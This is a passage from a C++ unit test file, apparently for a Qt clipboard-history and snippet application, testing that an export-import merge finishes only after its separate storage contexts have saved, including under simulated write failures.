    ASSERT_TRUE(merge->isFinished()) << "the merge did not go on once its saves succeeded";
    // "first" is stored although its own save failed: it stayed in the context as an unsaved
    // insert, and a later save wrote it. The twin's "imported" text is missing because the user's
    // item came first.
    EXPECT_EQ(storedContents(context), (QStringList{QStringLiteral("first"), QStringLiteral("mine"), QStringLiteral("second")}));
    EXPECT_FALSE(stores.recovery.isFailing(context));
}

// Items and library in separate contexts with separate save paths: the merge is finished only once
// both have saved.
TEST(ExportImport, TheMergeEndsOnlyWhenEveryContextUsedIsSaved)
{
    TempStore store;
    auto container = store.open();
    // A second context on the same container has its own unsaved changes, so saving the main
    // context does not save the snippet.
    ModelContext libraryContext(*container);
    PersistenceSaveRecovery historyRecovery({}, [](ModelContext&) {});
    int libraryWrites = 0;
    bool failLibrary = true;
    // The first function takes the place of the usual save. It counts before it throws, so failed
    // attempts are included in libraryWrites.
    PersistenceSaveRecovery libraryRecovery(
        [&](ModelContext& c) {
            ++libraryWrites;
            if (failLibrary)
                throw StoreError(StoreError::Kind::write, QStringLiteral("library disk gone"));
            c.save();
        },
        [](ModelContext&) {});
    StorageManager history(&container->mainContext(), &historyRecovery);
    SnippetManager library(&libraryContext, &libraryRecovery);
    // The merge asks for no folder and no statistics, so both stay empty here.
    ExportImportManager manager(QString(), {.historyStore = [&]() -> StorageManager& { return history; },
                                            .libraryStore = [&]() -> SnippetManager& { return library; },
                                            .currentStatistics = {}});
    SnippetDTO snippet(QUuid::createUuid(), QStringLiteral("n"), QStringLiteral("c"), QStringLiteral("General"), {}, {},
                       false, 0, std::nullopt, QDateTime::currentDateTimeUtc());
    const auto merge = manager.beginMerge(exportOf({ClipboardItemDTO(QUuid::createUuid(), QStringLiteral("i"))}, {snippet}));

    // One item and one snippet are soon processed; the slices after that have no record left and
    // only try the library save again.
    for (int i = 0; i < 5; ++i)
        merge->runSlice(std::chrono::milliseconds(25));
    EXPECT_EQ(merge->processedCount(), merge->recordCount());
    EXPECT_FALSE(merge->isFinished());
    EXPECT_GE(libraryWrites, 2) << "the library context is saved, and again";
    // The item's row is stored while the library still fails, so one context's trouble does not
    // hold back the other's save.
    EXPECT_EQ(savedRows<ClipboardItem>(container->mainContext()).size(), 1u);
    failLibrary = false;
    // No record is left to add, so this slice completes the merge through its save alone.
    merge->runSlice(std::chrono::milliseconds(25));
    EXPECT_TRUE(merge->isFinished());
    EXPECT_EQ(savedRows<Snippet>(libraryContext).size(), 1u);
}
